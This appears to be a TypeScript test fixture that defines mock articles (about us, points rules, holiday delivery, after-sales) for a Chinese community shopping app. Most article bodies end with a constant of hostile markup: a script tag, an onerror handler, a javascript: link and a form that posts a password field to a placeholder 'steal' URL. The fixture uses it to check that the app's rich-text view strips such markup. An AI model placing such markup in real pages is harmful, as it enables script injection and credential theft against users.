/**
 * The platform's public articles that `articleList` pages ("关于我们"): the
 * two agreements (ids 1 and 2, served from login.ts) and a few notices of
 * the platform's own. Some show their date (`type` 1); the bodies carry a
 * little hostile markup that the app's rich-text view must drop.
 */
import { sandboxImage } from '../images.ts'
import type { ArticleRecord } from './login.ts'

export interface PublicArticle extends ArticleRecord {
  /** 1: an article that shows its date */
  type?: number
  actionDate?: string
}

/** Markup an editor could let through; none of it may run in the app. */
export const ARTICLE_HOSTILE_MARKUP =
  '<script>window.__articleHacked = 1</script>' +
  '<img src="x" onerror="window.__articleHacked = 2">' +
  '<p><a href="javascript:window.__articleHacked = 3">联系客服</a></p>' +
  '<form action="https://example.com/steal"><input name="pwd"></form>'

const p = (...texts: string[]) => texts.map((t) => `<p>${t}</p>`).join('')

export const publicArticles: Record<number, PublicArticle> = {
  41: {
    title: '关于蓝杉优选',
    type: 0,
    actionDate: '',
    content:
      `<div class="article"><p><img src="${sandboxImage('banner', 'about-us', 690, 300, '蓝杉优选')}" alt="蓝杉优选"></p>` +
      p('蓝杉优选是一个由门店商家带领会员的社区购物平台。我们与产地和品牌直接合作，把新鲜、实惠的好货送到您家附近的门店。',
        '您可以在门店自提，也可以选择配送到家；每一单都由您所在的门店提供售后服务。') +
      ARTICLE_HOSTILE_MARKUP + '</div>',
  },
  42: {
    title: '平台会员积分规则',
    type: 1,
    actionDate: '2026-11-01',
    content:
      '<div class="article"><h4>一、积分的获得</h4>' + p('每消费 1 元获得 1 积分，签到、晒单和参与活动也可获得积分。') +
      '<h4>二、积分的使用</h4>' + p('积分可在积分商城兑换商品，100 积分可抵扣 1 元。') +
      '<h4>三、积分有效期</h4>' + p('积分自获得之日起一年内有效，过期自动清零。') + ARTICLE_HOSTILE_MARKUP + '</div>',
  },
  43: {
    title: '春节期间配送安排公告',
    type: 1,
    actionDate: '2026-12-20',
    content: '<div class="article">' + p('春节期间（除夕至初六）门店照常营业，配送到家服务暂停，初七起恢复。请您提前备好年货。') + ARTICLE_HOSTILE_MARKUP + '</div>',
  },
  44: {
    title: '售后服务说明',
    type: 0,
    actionDate: '',
    content:
      '<div class="article">' + p('生鲜商品签收后 24 小时内、其他商品 7 天内可申请售后。请在订单详情中提交申请，或到门店办理。') +
      '<table><tr><th>商品类型</th><th>售后时限</th></tr><tr><td>生鲜</td><td>24 小时</td></tr><tr><td>其他</td><td>7 天</td></tr></table>' +
      ARTICLE_HOSTILE_MARKUP + '</div>',
  },
  45: { title: '联系我们', type: 1, actionDate: '2026-10-08', content: '' },
}

/** The rows `articleList` pages, in this order. */
export const articleListIds: readonly number[] = [41, 1, 2, 42, 43, 44, 45]
